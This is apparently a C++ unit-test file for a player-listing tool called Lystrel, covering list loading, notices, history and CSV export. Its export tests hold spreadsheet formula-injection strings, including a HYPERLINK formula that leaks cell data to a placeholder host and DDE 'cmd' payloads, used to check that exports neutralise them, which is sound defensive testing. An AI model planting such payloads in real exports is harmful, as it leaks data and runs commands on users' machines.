// The program's workflows without a window: a Load with marks and lists, listings that say
// something about themselves, broken lists, saves that fail, dropped files, and two copies of
// the program changing the same files. Every account here is made up.
#include "session.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <cstdlib>
#include <map>
#include <random>

#include <sqlite3.h>

#ifndef _WIN32
#include <sys/wait.h>
#include <unistd.h>
#endif

#include "chat_warnings.h"
#include "columns_unit.h"
#include "files.h"
#include "history_unit.h"
#include "icu.h"
#include "legible.h"
#include "lists_unit.h"
#include "lookalike.h"
#include "marks_unit.h"
#include "notice_text.h"
#include "players_unit.h"
#include "preferences_unit.h"
#include "safe_file.h"
#include "trust_unit.h"
#include "trusted_file.h"
#include "words.h"
#include "workflow.h"

namespace fs = std::filesystem;

namespace {

constexpr std::int64_t DAY = 1765800000;  // 2025-12-15, about noon UTC

// Rows in user-id order: 17 Al<ZWJ>pha (a copy of 412's name), 412 Alpha, 431 Scout Main,
// 450 Medic!, 460 Plain.
const char* const LISTING =
    "hostname: Test Server\n"
    "#    412 \"Alpha\"        [U:1:111111111] 05:32 67 0 active\n"
    "#    431 \"Scout Main\"   [U:1:123456]    00:41 50 0 active\n"
    "#    450 \"Medic!\"       [U:1:654321]    01:02 45 0 active\n"
    "#     17 \"Al\xE2\x80\x8Dpha\" [U:1:5]         00:12 80 0 active\n"
    "#    460 \"Plain\"        [U:1:777]       00:01 80 0 active\n";

std::size_t characters_in(std::string_view utf8) {
    return static_cast<std::size_t>(std::count_if(utf8.begin(), utf8.end(), [](char c) {
        return (static_cast<unsigned char>(c) & 0xC0) != 0x80;
    }));
}

std::vector<std::string> names_of(const OnScreen& listing) {
    std::vector<std::string> out;
    for (const Player& p : listing.players) {
        out.push_back(p.name);
    }
    return out;
}

TEST_F(Workflow, ALoadWithMarksAndLists) {
    list("example.json", R"({"file_info": {"title": "Example list"},
        "players": [{"steamid": "[U:1:654321]", "attributes": ["suspicious"],
                     "last_seen": {"player_name": "Medic", "time": 1700000000}}]})");
    list("Bots.JSON", R"({"players": [{"steamid": "[U:1:123456]", "attributes": ["bot"]}]})");
    MarksFile(dir / "lystrel-players.json")
        .set_attribute(Player(1, "Scout", "[U:1:123456]", ""), CHEATER, true, DAY);

    auto session = started();
    load(*session, LISTING, DAY + 60);
    EXPECT_EQ(
        names_of(*session->on_screen()),
        (std::vector<std::string>{"Al\xE2\x80\x8Dpha", "Alpha", "Scout Main", "Medic!", "Plain"}));
    EXPECT_EQ(session->tints(),
              (std::vector<Tint>{Tint::Name, Tint::Name, Tint::Bad, Tint::Suspicious, Tint::None}));
    EXPECT_EQ(notice(*session),
              std::vector<std::string>{
                  "On your lists: #431 Scout Main (cheater, your marks; bot, Bots.JSON); "
                  "#450 Medic! (suspicious, Example list)"});

    // The row menu's last lines: why the name stands out, what each says, the name last seen.
    const std::string made = "Account made before 2003-10";  // made-up accounts: low numbers
    EXPECT_EQ(session->row_facts(0).lines,
              (std::vector<std::string>{"Name: hidden characters, same name as #412", made}));
    const RowFacts scout = session->row_facts(2);
    EXPECT_EQ(scout.lines,
              (std::vector<std::string>{"Your marks: cheater", "Bots.JSON: bot", made}));
    EXPECT_TRUE(scout.marked);
    EXPECT_EQ(scout.marked_as, (std::vector<bool>{true, false, false, false}));
    EXPECT_EQ(session->row_facts(3).lines,
              (std::vector<std::string>{"Example list: suspicious",
                                        "Seen as \"Medic\" on 2023-11-14", made}));
    EXPECT_FALSE(session->row_facts(3).marked);

    // The Load saw the marked player, under the name it has now.
    EXPECT_EQ(MarksFile(dir / "lystrel-players.json").find(76561197960389184)->seen_name,
              "Scout Main");
}

// The row menu's chat warning says why the player is marked and by which list, from the user's
// templates or, while there are none, the defaults of the language; to the team when chosen.
TEST_F(Workflow, AChatWarningSaysWhyAndWhichList) {
    list("example.json", R"({"file_info": {"title": "Example list"},
        "players": [{"steamid": "[U:1:654321]", "attributes": ["suspicious"]}]})");
    list("Bots.JSON", R"({"players": [{"steamid": "[U:1:123456]", "attributes": ["bot"]}]})");
    MarksFile(dir / "lystrel-players.json")
        .set_attribute(Player(1, "Scout", "[U:1:123456]", ""), CHEATER, true, DAY);
    auto session = started();
    load(*session, LISTING, DAY + 60);
    const OnScreen& shown = *session->on_screen();
    const auto words_of = [&](std::size_t row) {
        return warning_words(shown.players[row].name, shown.players[row], session->row_facts(row));
    };
    const std::vector<std::pair<std::size_t, std::vector<std::string>>> rows{
        {2, {"Scout Main", "431", "cheater", "your marks"}},
        {3, {"Medic!", "450", "suspicious", "Example list"}},
        {4, {"Plain", "460", "", ""}},
    };
    for (const auto& [row, expected] : rows) {
        const WarningWords w = words_of(row);
        EXPECT_EQ((std::vector<std::string>{w.name, w.userid, w.reason, w.list}), expected) << row;
    }
    // The Players window's row: no user id.
    const RowFacts medic = session->account_facts(76561197960920049, "Medic!");
    const WarningWords in_players = warning_words("Medic!", std::nullopt, medic);
    EXPECT_EQ(in_players.userid, "");
    EXPECT_EQ(in_players.list, "Example list");

    PreferencesUnit& preferences = session->units().preferences;
    const auto first = [](std::size_t) { return std::size_t{0}; };
    const auto last = [](std::size_t n) { return n - 1; };
    EXPECT_EQ(warning_line(preferences.preferences(), words_of(3), first),
              "say \"Medic! is marked as suspicious by Example list. Please vote to kick.\"");
    EXPECT_EQ(warning_line(preferences.preferences(), words_of(3), last),
              "say \"Heads up: Medic! is listed as suspicious (Example list). Please vote yes to "
              "kick.\"");
    // Nothing marks the player: a default that needs no reason.
    EXPECT_EQ(warning_line(preferences.preferences(), words_of(4), first),
              "say \"Please keep an eye on Plain. Vote to kick if they cheat.\"");

    ASSERT_TRUE(preferences.change([](Preferences& p) {
        return p.set_chat_warnings({"#{userid} {name}: {reason}", "{name} again"}, true);
    }));
    EXPECT_EQ(warning_line(preferences.preferences(), words_of(2), first),
              "say_team \"#431 Scout Main: cheater\"");
    EXPECT_EQ(warning_line(preferences.preferences(), words_of(4), last),
              "say_team \"Plain again\"");
}

TEST_F(Workflow, ManyKnownRowsAreCountedAfterAFew) {
    std::string listing;
    std::string players;
    for (int i = 0; i < 11; ++i) {
        const std::string id = std::to_string(1000 + i);
        listing += "# " + std::to_string(500 + i) + " \"Medic " + std::to_string(i) +
                   "\" [U:1:" + id + "] 00:41\n";
        players += std::string(i ? "," : "") + R"({"steamid": "[U:1:)" + id +
                   R"(]", "attributes": ["suspicious"]})";
    }
    list("example.json",
         R"({"file_info": {"title": "Example list"}, "players": [)" + players + "]}");
    auto session = started();
    load(*session, listing, DAY);
    const std::string line = notice(*session).at(0);
    EXPECT_EQ(line.substr(line.rfind("; #507")),
              "; #507 Medic 7 (suspicious, Example list); and 3 more");
}

// A closed notice stays closed: the same listing again (as the game's console gives it at each
// status) brings nothing back, nor does a Load whose news the user closed; a new listed player
// brings the notice back with that news alone. A Clear starts anew.
TEST_F(Workflow, AClosedNoticeStaysClosedUntilThereIsNews) {
    list("example.json", R"({"file_info": {"title": "Example list"}, "players": [
        {"steamid": "[U:1:123456]", "attributes": ["cheater"]},
        {"steamid": "[U:1:654321]", "attributes": ["suspicious"]}]})");
    const std::string first =
        "players : 3 humans, 0 bots (24 max)\n"
        "#    431 \"Scout Main\"   [U:1:123456]    00:41 50 0 active\n"
        "#    460 \"Plain\"        [U:1:777]       00:01 80 0 active\n";
    auto session = started();
    load(*session, first, DAY);
    ASSERT_EQ(notice(*session).size(), 2u);  // the listing cut short, and the list's player
    session->dismiss_notice();
    EXPECT_EQ(notice(*session), std::vector<std::string>{});
    for (int again = 0; again < 3; ++again) {
        load(*session, first, DAY + again);
        EXPECT_EQ(notice(*session), std::vector<std::string>{});
    }
    const std::string second =
        first + "#    450 \"Medic!\"       [U:1:654321]    01:02 45 0 active\n";
    load(*session, second, DAY + 5);
    EXPECT_EQ(notice(*session),
              std::vector<std::string>{"On your lists: #431 Scout Main (cheater, Example list); "
                                       "#450 Medic! (suspicious, Example list)"});
    session->dismiss_notice();
    load(*session, second, DAY + 6);
    EXPECT_EQ(notice(*session), std::vector<std::string>{});
    // A paste with no player lines is an answer: told each time.
    load(*session, "nothing here", DAY + 7);
    EXPECT_EQ(notice(*session).size(), 1u);
    session->dismiss_notice();
    load(*session, "nothing here", DAY + 8);
    EXPECT_EQ(notice(*session).size(), 1u);
    session->clear();
    load(*session, first, DAY + 9);
    EXPECT_EQ(notice(*session).size(), 2u);
}

// A list put in the folder while Lystrel runs is read after the next Load: that Load's notice
// names its players once it is read, as the rows are coloured, and trusted players are left out.
TEST_F(Workflow, AListAddedMeanwhileIsNamedAtTheFirstLoad) {
    auto session = started();
    session->units().trust.set_trusted(make_steam64("[U:1:654321]"), true);
    list("late.json", R"({"file_info": {"title": "Late list"}, "players": [
        {"steamid": "[U:1:123456]", "attributes": ["cheater"]},
        {"steamid": "[U:1:654321]", "attributes": ["cheater"]}]})");
    load(*session, LISTING, DAY);
    EXPECT_EQ(session->tints().at(2), Tint::Bad);
    EXPECT_EQ(notice(*session),
              std::vector<std::string>{"On your lists: #431 Scout Main (cheater, Late list)"});
}

// Three players of one name make a line of the notice; many such names make a few lines.
TEST_F(Workflow, NamesSharedByManyAreAFewLines) {
    std::string listing;
    int userid = 1;
    for (int name = 0; name < 10; ++name) {
        for (int copy = 0; copy < 3; ++copy, ++userid) {
            listing += "# " + std::to_string(userid) + " \"Bot " + std::to_string(name) +
                       "\" [U:1:" + std::to_string(7000 + userid) + "] 00:01\n";
        }
    }
    auto session = started();
    load(*session, listing, DAY);
    EXPECT_EQ(notice(*session),
              (std::vector<std::string>{"Same name 3 times: Bot 0 (#1, #2, #3)",
                                        "Same name 3 times: Bot 1 (#4, #5, #6)",
                                        "Same name 3 times: Bot 2 (#7, #8, #9)"}));
}

TEST_F(Workflow, ACutShortListingSaysSo) {
    auto session = started();
    load(*session,
         "hostname: x\nplayers : 21 humans, 3 bots (64 max)\n"
         "#  7 \"One\" [U:1:7] 00:01 50 0 active\n#  8 \"Two\" [U:1:8] 00:01 50 0 active\n",
         DAY);
    EXPECT_EQ(session->on_screen()->players.size(), 2u);
    EXPECT_EQ(notice(*session),
              std::vector<std::string>{
                  "This listing holds 2 of the 21 players the server counts: the game cuts long "
                  "status listings short, so some players are missing from the table."});
}

TEST_F(Workflow, APasteWithNoPlayerLinesKeepsTheRowsAndSaysWhy) {
    auto session = started();
    Told told;
    const auto watch = session->watch(told);
    load(*session, "status\nhostname: x\n", DAY);
    EXPECT_FALSE(told.take() & ROWS);
    EXPECT_EQ(notice(*session), std::vector<std::string>{"The clipboard held no player lines."});

    load(*session, LISTING, DAY);
    told.take();
    load(*session, "12/14/2026 - 20:13:45: #    412 \"Alpha\" [U:1:111111111] 05:32 67 0 active\n",
         DAY);
    EXPECT_FALSE(told.take() & (ROWS | TINTS));
    EXPECT_EQ(session->on_screen()->players.size(), 5u);
    EXPECT_EQ(notice(*session),
              std::vector<std::string>{
                  "The clipboard held no player lines, so the table still shows the previous "
                  "listing. The lines have a timestamp before the #, as console.log writes them: "
                  "copy them from the game's console instead."});

    // Clear empties the rows and the notice.
    session->clear();
    EXPECT_TRUE(told.take() & ROWS);
    EXPECT_TRUE(session->on_screen()->players.empty());
    EXPECT_EQ(notice(*session), std::vector<std::string>{});
}

TEST_F(Workflow, ABrokenListIsToldOfAndLeftAsItIs) {
    list("example.json", R"({"players": [{"steamid": "[U:1:123456]", "attributes": ["racist"]}]})");
    const std::string broken = "{\"players\": [ {\"steamid\": \"[U:1:5]\" ";
    list("broken.json", broken);
    auto session = started();
    const std::vector<std::string> told{
        "A list could not be read: broken.json: line 1, column 37: the file ends too soon. The "
        "file is left as it is."};
    EXPECT_EQ(notice(*session), told);
    load(*session, LISTING, DAY);
    // Its entries count for nothing; the other list's do. Told once, it is not told again at
    // each Load; only when its file changes.
    EXPECT_EQ(session->tints(),
              (std::vector<Tint>{Tint::Name, Tint::Name, Tint::Bad, Tint::None, Tint::None}));
    EXPECT_EQ(notice(*session), std::vector<std::string>{"On your lists: #431 Scout Main (racist, "
                                                         "example.json)"});
    EXPECT_EQ(files::read(dir / "lystrel-lists" / "broken.json"), broken);
    list("broken.json", broken + "]");
    session->units().lists.read();
    settle(*session);
    const std::vector<std::string> again = notice(*session);
    EXPECT_EQ(std::count_if(again.begin(), again.end(),
                            [](const std::string& l) {
                                return l.rfind("A list could not be read: broken.json", 0) == 0;
                            }),
              1);
}

// Whatever a list, the marks or a paste hold, what the notice and the row menu show of it is
// cut to a few lines: a title, an attribute, a note and a name of 4 MiB, a bad steamid of
// 8 MiB, and thousands of broken lists.
TEST_F(Workflow, WhatIsShownIsBounded) {
    const std::string huge(4 << 20, 'x');
    list("huge.json", R"({"file_info": {"title": ")" + huge + R"("}, "players": [
        {"steamid": "[U:1:123456]", "attributes": ["cheater", ")" +
                          huge + R"(", "1)" + huge + R"(", "2)" + huge + R"(", "3)" + huge + R"("],
         "last_seen": {"player_name": ")" +
                          huge + R"("}},
        {"steamid": ")" + std::string(8 << 20, '9') +
                          "x" + R"(", "attributes": []}]})");
    for (int i = 0; i < 2000; ++i) {
        list("broken" + std::to_string(i) + ".json", "{}");
    }
    MarksFile(dir / "lystrel-players.json")
        .set_note(Player(1, huge, "[U:1:654321]", ""), huge, DAY);
    auto session = started();
    load(*session, std::string(LISTING) + "#  500 \"" + huge + "\" [U:1:654321] 00:01\n", DAY);
    std::size_t characters = 0;
    for (const std::string& line : notice(*session)) {
        characters += line.size();
    }
    EXPECT_GT(characters, 0u);
    EXPECT_LT(characters, 1000u);
    for (std::size_t row = 0; row < session->on_screen()->players.size(); ++row) {
        const RowFacts facts = session->row_facts(row);
        EXPECT_LE(facts.lines.size(), 10u);
        for (const std::string& line : facts.lines) {
            EXPECT_LE(characters_in(line), legible::LINE) << row;
        }
        EXPECT_LE(characters_in(facts.note), legible::EDIT);
    }
}

// The notice names files that could not be read in one line: a few, then how many more.
TEST_F(Workflow, ManyBrokenListsAreCounted) {
    for (int i = 0; i < 50; ++i) {
        list("broken" + std::to_string(i) + ".json", "{}");
    }
    auto session = started();
    ASSERT_EQ(notice(*session).size(), 1u);
    const std::string line = notice(*session)[0];
    EXPECT_EQ(line.rfind("50 lists could not be read: broken0.json", 0), 0u) << line;
    EXPECT_NE(line.find(" more. The files are left as they are."), std::string::npos) << line;
    // The whole line names as many as a line holds at most.
    const NoticeLine whole = session->notice().visible().at(0);
    EXPECT_EQ(whole.items.size(), NAMED_KNOWN < 50 ? NAMED_KNOWN : 50u);
    EXPECT_EQ(whole.count, 50u);
}

// A file of Lystrel's own that cannot be read is told as what it is: the trusted players' past
// their limit, with the limit; the marks rules keep as theirs, not as the user's marks.
TEST_F(Workflow, FilesThatCannotBeReadAreToldForWhatTheyAre) {
    files::write(dir / "lystrel-trusted.json", std::string(MAX_TRUSTED_FILE + 1, ' '));
    files::write(dir / "lystrel-rule-marks.json", "{");
    auto session = started();
    const std::vector<std::string> told = notice(*session);
    const auto has = [&told](const std::string& part) {
        return std::any_of(told.begin(), told.end(),
                           [&](const std::string& l) { return l.find(part) != std::string::npos; });
    };
    EXPECT_TRUE(has("lystrel-trusted.json is larger than 16 MiB")) << testing::PrintToString(told);
    EXPECT_TRUE(has("The marks rules gave could not be read")) << testing::PrintToString(told);
    EXPECT_FALSE(has("Your marks")) << testing::PrintToString(told);
}

TEST_F(Workflow, SavesThatFailAreToldAndTheChangesStayInUse) {
    // Folders where the files should be: no save can replace them.
    fs::remove(dir / "lystrel.json");
    fs::create_directory(dir / "lystrel.json");
    fs::create_directory(dir / "lystrel-players.json");
    auto session = started();
    const std::string not_saved =
        "Your columns could not be saved: " + (dir / "lystrel.json").u8string() +
        " is a folder, not a file. They stay as they are until Lystrel "
        "closes.";
    EXPECT_EQ(notice(*session), std::vector<std::string>{not_saved});

    ColumnsUnit& columns = session->units().columns;
    columns.show_column(1, true);  // Steam2
    EXPECT_EQ(columns.column_set().count(), 5u);
    EXPECT_TRUE(columns.options().is_shown(1));
    EXPECT_EQ(notice(*session).back(), not_saved);

    load(*session, LISTING, DAY);
    session->units().marks.set_mark(session->on_screen()->players[2], CHEATER, true, DAY);
    EXPECT_EQ(notice(*session).back(),
              "Your marks could not be saved: " + (dir / "lystrel-players.json").u8string() +
                  " is a folder, not a file.");
    // The mark is in use until Lystrel closes: the row has its colour.
    EXPECT_EQ(session->tints().at(2), Tint::Bad);
    EXPECT_TRUE(session->row_facts(2).marked);
}

TEST_F(Workflow, DroppedFiles) {
    const std::string list = R"({"players": [{"steamid": "[U:1:123456]", "attributes":
        ["cheater"]}]})";
    files::write(dir / "dropped.json", list);
    files::write(dir / "readme.txt", "hello");
    files::write(dir / "list.txt", R"({"players": []})");
    fs::create_directories(dir / "other");
    files::write(dir / "other" / "dropped.json", R"({"players": []})");

    auto session = started();
    load(*session, LISTING, DAY);
    session->units().lists.drop({dir / "dropped.json", dir / "readme.txt",
                                 dir / "other" / "dropped.json", dir / "list.txt"});
    EXPECT_EQ(notice(*session),
              (std::vector<std::string>{
                  "Added dropped.json to your lists: 1 player.",
                  "readme.txt: line 1, column 1: invalid literal.",
                  "dropped.json was not added to your lists: another file named dropped.json is "
                  "there already.",
                  // Only "*.json" files are read as lists.
                  "Added list.txt to your lists as list.txt.json: 0 players."}));
    // The list counts once the folder is read again.
    EXPECT_EQ(session->tints().at(2), Tint::None);
    settle(*session);
    EXPECT_EQ(session->tints().at(2), Tint::Bad);
    EXPECT_EQ(files::read(dir / "lystrel-lists" / "dropped.json"), list);
    EXPECT_EQ(files::names(dir / "lystrel-lists"),
              (std::vector<std::string>{"dropped.json", "list.txt.json"}));

#ifndef _WIN32
    // A list whose name, as a list of the folder, would be longer than the system allows: told
    // as that, not as a name that is taken.
    const std::string long_name = std::string(250, 'A') + ".txt";
    files::write(dir / long_name, list);
    session->units().lists.drop({dir / long_name});
    EXPECT_NE(notice(*session).back().find(
                  "was not added to your lists: its name is longer than the system allows"),
              std::string::npos)
        << notice(*session).back();
#endif

    // The same list again is no news.
    session->units().lists.drop({dir / "dropped.json"});
    EXPECT_EQ(notice(*session),
              std::vector<std::string>{"dropped.json is already among your lists."});
}

// Every Load is recorded: at the next start, a player of an earlier meeting is named in the
// notice, and the row menu says when and under which names they were met.
TEST_F(Workflow, TheHistoryRemembersWhoWasMet) {
    {
        auto session = started();
        load(*session, LISTING, DAY);
    }
    auto session = started();
    EXPECT_EQ(notice(*session), std::vector<std::string>{});
    // Scout Main is back after a day, under another name and user id.
    load(*session,
         "hostname: Another Server\n#  500 \"Sniper\" [U:1:123456] 00:05 50 0 active\n"
         "#  501 \"New Player\" [U:1:4242] 00:05 50 0 active\n",
         DAY + 86400);
    EXPECT_EQ(notice(*session), std::vector<std::string>{"Met before: #500 Sniper (2 times, last "
                                                         "2025-12-15 as \"Scout Main\")"});
    EXPECT_TRUE(session->notice().offers("Show &players"));
    EXPECT_EQ(
        session->row_facts(0).lines,
        (std::vector<std::string>{"Met 2 times since 2025-12-15, last on 2025-12-15 on Test Server",
                                  "Also named: Scout Main", "Account made before 2003-10"}));
    EXPECT_EQ(session->row_facts(1).lines, std::vector<std::string>{"Account made before 2003-10"});

    // The Players window: everyone met, newest meeting first; a search by an old name.
    PlayersUnit& players = session->units().players;
    const PlayersModel& view = players.players();
    EXPECT_EQ(view.size(), 6u);
    EXPECT_EQ(view.cell(0, PlayersColumn::Name), "New Player");
    EXPECT_EQ(view.cell(1, PlayersColumn::Name), "Sniper");
    EXPECT_EQ(view.cell(1, PlayersColumn::LastMet), "2025-12-16");
    EXPECT_EQ(view.cell(2, PlayersColumn::LastMet), "2025-12-15");
    // Its row menu tells what the history holds, as the table's does.
    EXPECT_EQ(session->account_facts(view.row(1).account, "Sniper").lines,
              (std::vector<std::string>{
                  "Met 2 times since 2025-12-15, last on 2025-12-16 on Another Server",
                  "Also named: Scout Main", "Account made before 2003-10"}));
    players.search("SCOUT m");
    ASSERT_EQ(view.size(), 1u);
    EXPECT_EQ(view.cell(0, PlayersColumn::Name), "Sniper");
    EXPECT_EQ(view.cell(0, PlayersColumn::TimesMet), "2");
    EXPECT_EQ(view.cell(0, PlayersColumn::FirstMet), "2025-12-15");

    // An ID no one has met, marked from its row: a listing that holds it shows it bad.
    players.search("STEAM_0:1:4999");
    ASSERT_EQ(view.size(), 1u);
    EXPECT_EQ(view.cell(0, PlayersColumn::TimesMet), "not met");
    EXPECT_EQ(view.cell(0, PlayersColumn::Steam3), "[U:1:9999]");
    session->units().marks.set_mark(view.row(0).account, CHEATER, true);
    EXPECT_TRUE(session->account_facts(make_steam64("[U:1:9999]"), {}).marked);
    load(*session, "#  9 \"Whoever\" [U:1:9999] 00:01\n", DAY + 90000);
    EXPECT_EQ(session->tints(), std::vector<Tint>{Tint::Bad});
}

// Every cell of the rows shown, row by row.
std::vector<std::vector<std::string>> cells(const PlayersModel& view) {
    std::vector<std::vector<std::string>> all;
    for (std::size_t i = 0; i < view.size(); ++i) {
        std::vector<std::string> row;
        for (std::size_t c = 0; c < view.columns().size(); ++c) {
            row.push_back(view.cell(i, c));
        }
        all.push_back(std::move(row));
    }
    return all;
}

// The Players window takes in the Loads since it was filled, and shows what a fresh reading of
// the whole history shows.
TEST_F(Workflow, ThePlayersWindowKeepsUpWithLoads) {
    auto session = started();
    load(*session, LISTING, DAY);
    load(*session, "#  7 \"Renamed\" [U:1:123456] 00:01\n#  8 \"Newcomer\" [U:1:8888] 00:01\n",
         DAY + 60);
    load(*session, "#  9 \"Newcomer\" [U:1:8888] 00:01\n", DAY + 86400);
    PlayersUnit& players = session->units().players;
    EXPECT_EQ(players.players().cell(0, PlayersColumn::Name), "Newcomer");
    EXPECT_EQ(players.players().cell(0, PlayersColumn::TimesMet), "2");
    players.search("renamed");
    EXPECT_EQ(players.players().size(), 1u);
    players.search("");

    auto fresh = started();
    EXPECT_EQ(cells(players.players()), cells(fresh->units().players.players()));
    EXPECT_EQ(players.players().total(), fresh->units().players.players().total());
}

// A listing of more players than a game's server holds is shown, and not recorded.
TEST_F(Workflow, AListingOfTooManyPlayersIsNotRecorded) {
    auto session = started();
    std::string listing;
    for (int i = 1; i <= 250; ++i) {
        listing += "# " + std::to_string(i) + " \"P" + std::to_string(i) +
                   "\" [U:1:" + std::to_string(1000 + i) + "] 00:01\n";
    }
    load(*session, listing, DAY);
    EXPECT_EQ(session->on_screen()->players.size(), 250u);
    EXPECT_EQ(notice(*session), std::vector<std::string>{"This listing of 250 players was not "
                                                         "recorded in your history: a game's "
                                                         "server holds at most 100."});
    EXPECT_EQ(session->units().players.players().total(), 0u);
}

TEST_F(Workflow, AHistoryThatCannotBeUsedIsToldOfAndTheRestWorks) {
    files::write(dir / "lystrel-history.sqlite3", "my notes");
    auto session = started();
    EXPECT_EQ(notice(*session),
              std::vector<std::string>{
                  "lystrel-history.sqlite3 could not be read as a history (file is not a "
                  "database): it is kept as it is, and no history is kept until Lystrel starts "
                  "again."});
    load(*session, LISTING, DAY);
    EXPECT_EQ(session->on_screen()->players.size(), 5u);
    EXPECT_EQ(files::read(dir / "lystrel-history.sqlite3"), "my notes");
}

// The Players window's rows sort by any column, both ways, and go out as CSV, quoted where a
// field needs it.
TEST_F(Workflow, PlayersSortAndExport) {
    auto session = started();
    load(*session, "#  1 \"Comma, \"quoted\"\" [U:1:11] 00:01\n#  2 \"Plain\" [U:1:12] 00:01\n",
         DAY);
    load(*session, "#  3 \"Plain\" [U:1:12] 00:01\n", DAY + 86400);
    PlayersUnit& players = session->units().players;
    players.sort_by(PlayersColumn::TimesMet);
    EXPECT_EQ(players.players().cell(0, PlayersColumn::TimesMet), "1");
    players.sort_by(PlayersColumn::TimesMet);
    EXPECT_EQ(players.players().cell(0, PlayersColumn::TimesMet), "2");
    ASSERT_TRUE(players.export_players(dir / "players.csv"));
    EXPECT_EQ(files::read(dir / "players.csv"),
              "Name,Steam3,Steam name,Marks and lists,Bans,Times met,First met,Last met,Account "
              "made,Steam level\r\n"
              "Plain,[U:1:12],,,,2,2025-12-15,2025-12-16,before 2003-10,\r\n"
              "\"Comma, \"\"quoted\"\"\",[U:1:11],,,,1,2025-12-15,2025-12-15,before 2003-10,\r\n");
}

// A player who rejoined before the old line went is in the listing twice: one meeting in one
// game, under both names, and no "Met before" in a first game.
TEST_F(Workflow, OneAccountTwiceInOneListingIsOneMeeting) {
    auto session = started();
    const char* const TWICE =
        "#  5 \"Old Timer\" [U:1:700] 20:00\n#  10 \"spaced name\" [U:1:700] 00:10\n"
        "#  11 \"Newcomer\" [U:1:701] 00:05\n";
    load(*session, TWICE, DAY);
    EXPECT_EQ(notice(*session), std::vector<std::string>{});
    PlayersUnit& players = session->units().players;
    ASSERT_EQ(players.players().size(), 2u);
    EXPECT_EQ(players.players().cell(0, PlayersColumn::TimesMet), "1");
    EXPECT_EQ(players.players().cell(1, PlayersColumn::TimesMet), "1");
    players.search("old timer");
    EXPECT_EQ(players.players().size(), 1u);
    players.search("");

    // A later game of the same players, with new user ids: met before, once each.
    load(*session, "#  21 \"Old Timer\" [U:1:700] 00:01\n#  22 \"Newcomer\" [U:1:701] 00:01\n",
         DAY + 86400);
    EXPECT_EQ(notice(*session), std::vector<std::string>{
                                    "Met before: #21 Old Timer (2 times, last 2025-12-15 as "
                                    "\"spaced name\"); #22 Newcomer (2 times, last 2025-12-15)"});
    EXPECT_EQ(players.players().cell(0, PlayersColumn::TimesMet), "2");
}

// A paste before the history is open is recorded once it opens: the history's work waits its
// turn, the Load does not.
TEST_F(Workflow, ALoadBeforeTheHistoryOpensIsRecorded) {
    {
        auto session = made();
        session->start(DAY);
        session->load(LISTING, DAY);  // at once: nothing the jobs handed back has run yet
        EXPECT_EQ(session->on_screen()->players.size(), 5u);
        settle(*session);
    }
    auto session = started();
    EXPECT_EQ(session->units().players.players().total(), 5u);
}

// Another program holds the history: the Loads show at once, the notice says so once, and they
// are recorded when it lets go.
TEST_F(Workflow, AHistoryHeldByAnotherProgramWaitsForIt) {
    started();  // makes the history
    sqlite3* holder = nullptr;
    ASSERT_EQ(sqlite3_open((dir / "lystrel-history.sqlite3").u8string().c_str(), &holder),
              SQLITE_OK);
    ASSERT_EQ(sqlite3_exec(holder,
                           "PRAGMA locking_mode = EXCLUSIVE; BEGIN EXCLUSIVE; "
                           "DELETE FROM loads WHERE id < 0; ",
                           nullptr, nullptr, nullptr),
              SQLITE_OK);
    auto session = made();
    session->start(DAY);
    session->load(LISTING, DAY);
    EXPECT_EQ(session->on_screen()->players.size(), 5u);
    const std::string locked =
        "Another program holds your history (lystrel-history.sqlite3): your Loads are kept, and "
        "recorded once it lets go.";
    const auto told_locked = [&] {
        const auto lines = notice(*session);
        return std::count(lines.begin(), lines.end(), locked) == 1;
    };
    ASSERT_TRUE(handed.run_until(*session, told_locked));
    session->load("#  9 \"Whoever\" [U:1:9999] 00:01\n", DAY + 60);
    sqlite3_exec(holder, "COMMIT", nullptr, nullptr, nullptr);
    sqlite3_close(holder);
    settle(*session);
    EXPECT_EQ(session->units().players.players().total(), 6u);
    // Once it has let go, the notice says so no more.
    const auto lines = notice(*session);
    EXPECT_EQ(std::count(lines.begin(), lines.end(), locked), 0);
}

// Names that a spreadsheet would run as formulas are written as text: a ' before them, and
// quoted; one that only holds such a character later is left as it is.
TEST_F(Workflow, TheExportRunsNoFormula) {
    auto session = started();
    const std::vector<std::string> names{"=HYPERLINK(\"http://x.invalid/?\"&B2,\"Open\")",
                                         "+1+cmd|' /C calc'!A0", "@SUM(A1:A9)", "-2+3",
                                         "Plain=1+2"};
    std::string listing;
    for (std::size_t i = 0; i < names.size(); ++i) {
        listing += "# " + std::to_string(i + 1) + " \"" + names[i] +
                   "\" [U:1:" + std::to_string(300 + i) + "] 00:01\n";
    }
    load(*session, listing, DAY);
    PlayersUnit& players = session->units().players;
    players.sort_by(PlayersColumn::Steam3);
    // Never over one of the program's own files.
    const std::string before = files::read(dir / "lystrel-history.sqlite3");
    const Outcome over = players.export_players(dir / "lystrel-history.sqlite3");
    EXPECT_FALSE(over);
    EXPECT_EQ(words::said(over.why), "lystrel-history.sqlite3 is one of Lystrel's own files");
    EXPECT_EQ(files::read(dir / "lystrel-history.sqlite3"), before);
    ASSERT_TRUE(players.export_players(dir / "players.csv"));
    const std::string csv = files::read(dir / "players.csv");
    const std::vector<std::string> expected{
        "\"'=HYPERLINK(\"\"http://x.invalid/?\"\"&B2,\"\"Open\"\")\"", "\"'+1+cmd|' /C calc'!A0\"",
        "\"'@SUM(A1:A9)\"", "\"'-2+3\"", "Plain=1+2"};
    std::size_t at = csv.find("\r\n") + 2;
    for (const std::string& name : expected) {
        EXPECT_EQ(csv.compare(at, name.size(), name), 0) << name << " in\n" << csv.substr(at, 80);
        at = csv.find("\r\n", at) + 2;
    }
}

// Each character a spreadsheet starts a formula with, tab and carriage return too, gets its mark.
TEST(PlayersExport, EveryFormulaStartIsMarked) {
    PlayersModel model;
    std::vector<PlayersRow> rows;
    for (const char* name :
         {"=1", "+1", "-1", "@1", "\t1", "\r1", "1=1", "x;=cmd|' /C calc'!A1;"}) {
        PlayersRow row;
        row.account = 76561197960265728ULL + rows.size() + 1;
        row.name = name;
        row.times = 1;
        rows.push_back(row);
    }
    const MarksFile none(fs::path{});
    const TrustedFile no_one(fs::path{});
    model.fill(std::move(rows), {none, none, no_one, KnownPlayers()});
    const std::string csv = model.csv();
    for (const char* field :
         {"\"'=1\"", "\"'+1\"", "\"'-1\"", "\"'@1\"", "\"'\t1\"", "\"'\r1\"", "\r\n1=1,"}) {
        EXPECT_NE(csv.find(field), std::string::npos) << field;
    }
}

// A part of the program with words of its own on the accounts adds a column of them, after the
// built-in ones: its cells are as its words are now, and it is sorted, both ways, and exported
// as they are.
TEST(PlayersColumns, AColumnAddedLaterIsShownSortedAndExported) {
